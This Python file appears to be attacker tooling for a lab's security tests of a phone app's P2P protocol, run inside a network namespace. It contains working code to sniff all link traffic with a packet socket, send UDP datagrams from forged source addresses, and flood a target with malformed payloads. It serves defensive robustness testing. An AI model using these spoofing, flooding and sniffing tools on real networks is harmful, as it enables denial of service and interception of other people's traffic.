"""The attacker's tools for the lab's attack tests, run inside a namespace.

    python3 attacker.py tap IFACE
        prints {"op":"listening"} once it listens, then one JSON line per P2P
        datagram seen on IFACE (a packet socket: every frame that passes the
        link, both ways): {"op":"seen","src":A,
        "sport":P,"dst":B,"dport":Q,"type":T,"items":{"TAG":TEXT,...},
        "payload":HEX}, HEX the whole UDP payload; a UDP datagram that is
        not a P2P message (STUN, TURN) gives {"op":"udp",...} with the same
        addresses and payload
    python3 attacker.py spoof SRC SPORT DST DPORT COUNT HEX [PACE_US]
        sends COUNT copies of the UDP payload HEX from the forged source
        SRC:SPORT (a raw socket that writes its own IP and UDP headers), one
        every PACE_US microseconds; prints {"op":"spoofed","count":N,"bytes":B}
        with B the attacker's bytes on the wire (IP and UDP headers included)
    python3 attacker.py flood SRC SPORT DST DPORT COUNT SEED [PACE_US]
        the same with COUNT malformed payloads: empty, 1 to 7 bytes, frame
        headers with wrong lengths, items whose length is 0xFFFFFFFF, the
        largest datagram, then random bytes of random length
    python3 attacker.py sink ADDRESS PORT
        counts the datagrams that reach ADDRESS:PORT; each "report" line on
        stdin prints {"op":"sink","datagrams":N,"bytes":B}; "quit" ends it

Also a module: p2p_message() builds the frame header and the P2P message that
the clients speak, the way an attacker writes them by hand.
"""

import json
import random
import socket
import struct
import sys
import threading
import time

ETH_P_ALL = 0x0003   # a bridge port hands frames to taps of this kind only
ETH_P_IP = 0x0800
IP_HEADER = 20
UDP_HEADER = 8
LARGEST_PAYLOAD = 65507
P2P_PROTOCOL = 29
ITEM_TRAILER = b"\xc0\x80"

# Message types and the tags the attacks use.
PAIR_LAN, PAIR_INVITER, PAIR_INVITEE = 3, 4, 5
HOLE_PROBE_2, HOLE_ACK_2, DATA, HOLE_PROBE, HOLE_ACK = 7, 8, 9, 10, 11
REGISTER_INVITER, REGISTER_INVITEE = 0, 6


def p2p_message(kind, items, sequence=0):
    """A datagram's payload: the engine's frame header and a P2P message with
    `items`, a list of (tag, bytes or text)."""
    body = struct.pack("<HHHHII", P2P_PROTOCOL, 1, 0, 0, kind, 0)
    for tag, value in items:
        value = value.encode() if isinstance(value, str) else value
        body += struct.pack("<HI", tag, len(value)) + value + ITEM_TRAILER
    return struct.pack("<HHI", 0x0101, len(body) & 0xFFFF, sequence) + body


def parse_p2p(payload):
    """(type, {tag: text}) of a datagram's payload, or None."""
    if len(payload) < 8 + 16:
        return None
    body = payload[8:]
    kind = struct.unpack_from("<I", body, 8)[0]
    items = {}
    at = 16
    while at + 6 <= len(body):
        tag, length = struct.unpack_from("<HI", body, at)
        at += 6
        if at + length > len(body):
            break
        items[str(tag)] = body[at:at + length].decode("latin-1")
        at += length + 2
    return kind, items


def _checksum(data):
    if len(data) % 2:
        data += b"\0"
    total = sum(struct.unpack("!%dH" % (len(data) // 2), data))
    while total >> 16:
        total = (total & 0xFFFF) + (total >> 16)
    return ~total & 0xFFFF


def _ip_header(src, dst, ident, length, fragment):
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, length, ident, fragment, 64, socket.IPPROTO_UDP,
                     0, socket.inet_aton(src), socket.inet_aton(dst))
    return ip[:10] + struct.pack("!H", _checksum(ip)) + ip[12:]


def forged_packets(src, sport, dst, dport, payload, mtu=1500):
    """The IPv4 packets, fragments where the link needs them, of one UDP
    datagram from the forged source (a raw socket that writes its own header
    is not fragmented by the kernel)."""
    udp = struct.pack("!HHHH", sport, dport, UDP_HEADER + len(payload), 0) + payload
    # UDP checksum 0: none, allowed over IPv4.
    ident = random.randrange(65536)
    step = (mtu - IP_HEADER) // 8 * 8
    packets = []
    for at in range(0, len(udp), step):
        piece = udp[at:at + step]
        more = 0x2000 if at + step < len(udp) else 0
        packets.append(_ip_header(src, dst, ident, IP_HEADER + len(piece), more | (at // 8))
                       + piece)
    return packets


def send_forged(src, sport, dst, dport, payloads, pace_us=0):
    """Sends each payload from src:sport; returns (count, bytes on the wire)."""
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    count = sent_bytes = 0
    start = time.monotonic()
    for payload in payloads:
        for packet in forged_packets(src, sport, dst, dport, payload):
            raw.sendto(packet, (dst, 0))
            sent_bytes += len(packet)
        count += 1
        if pace_us:
            due = start + count * pace_us / 1e6
            while time.monotonic() < due:
                time.sleep(max(0.0, min(0.001, due - time.monotonic())))
    raw.close()
    return count, sent_bytes


def malformed_payloads(count, seed):
    """The hostile datagrams the phone must shrug off, then random ones."""
    rng = random.Random(seed)
    fixed = [b""] + [bytes(rng.randrange(256) for _ in range(n)) for n in range(1, 8)]
    header_only = struct.pack("<HHI", 0x0101, 0, 0)
    fixed += [header_only,
              struct.pack("<HHI", 0x0101, 999, 1) + b"x" * 20,             # bad frame length
              p2p_message(DATA, [(1, "x")])[:-3],                           # cut inside an item
              header_only + struct.pack("<HHHHII", 29, 1, 0, 0, HOLE_PROBE, 0)
              + struct.pack("<HI", 2, 0xFFFFFFFF) + b"abc",                 # item length 2^32-1
              header_only + b"\xff" * (LARGEST_PAYLOAD - 8)]                # the largest datagram
    for payload in fixed[:count]:
        yield payload
    for _ in range(max(0, count - len(fixed))):
        kind = rng.randrange(16)
        body = bytes(rng.randrange(256) for _ in range(rng.randrange(0, 64)))
        yield header_only + struct.pack("<HHHHII", 29, 1, 0, 0, kind, 0) + body


def tap(interface):
    sock = socket.socket(socket.AF_PACKET, socket.SOCK_RAW, socket.htons(ETH_P_ALL))
    sock.bind((interface, 0))
    print(json.dumps({"op": "listening"}), flush=True)
    while True:
        frame = sock.recv(70000)
        if len(frame) < 14 or struct.unpack_from("!H", frame, 12)[0] != ETH_P_IP:
            continue
        packet = frame[14:]
        if len(packet) < IP_HEADER + UDP_HEADER or packet[9] != socket.IPPROTO_UDP:
            continue
        header = (packet[0] & 0x0F) * 4
        sport, dport = struct.unpack_from("!HH", packet, header)
        payload = packet[header + UDP_HEADER:]
        parsed = parse_p2p(payload)
        line = {"op": "udp", "src": socket.inet_ntoa(packet[12:16]), "sport": sport,
                "dst": socket.inet_ntoa(packet[16:20]), "dport": dport, "payload": payload.hex()}
        if parsed is not None:
            line.update(op="seen", type=parsed[0], items=parsed[1])
        print(json.dumps(line), flush=True)


def sink(address, port):
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 8 << 20)
    sock.bind((address, port))
    counts = {"datagrams": 0, "bytes": 0}
    lock = threading.Lock()

    def receive():
        while True:
            data = sock.recv(70000)
            with lock:
                counts["datagrams"] += 1
                counts["bytes"] += len(data) + IP_HEADER + UDP_HEADER

    threading.Thread(target=receive, daemon=True).start()
    print(json.dumps({"op": "listening"}), flush=True)
    for line in sys.stdin:
        if line.strip() == "report":
            # What is still in flight lands first.
            time.sleep(0.2)
            with lock:
                print(json.dumps(dict(counts, op="sink")), flush=True)
        elif line.strip() == "quit":
            break


def main(argv):
    command = argv[1]
    if command == "tap":
        tap(argv[2])
    elif command in ("spoof", "flood"):
        src, sport, dst, dport, count = argv[2], int(argv[3]), argv[4], int(argv[5]), int(argv[6])
        pace = int(argv[8]) if len(argv) > 8 else 0
        if command == "spoof":
            payloads = (bytes.fromhex(argv[7]) for _ in range(count))
        else:
            payloads = malformed_payloads(count, int(argv[7]))
        sent, sent_bytes = send_forged(src, sport, dst, dport, payloads, pace)
        print(json.dumps({"op": "spoofed", "count": sent, "bytes": sent_bytes}), flush=True)
    elif command == "sink":
        sink(argv[2], int(argv[3]))
    else:
        raise SystemExit("unknown command %r" % command)


if __name__ == "__main__":
    main(sys.argv)
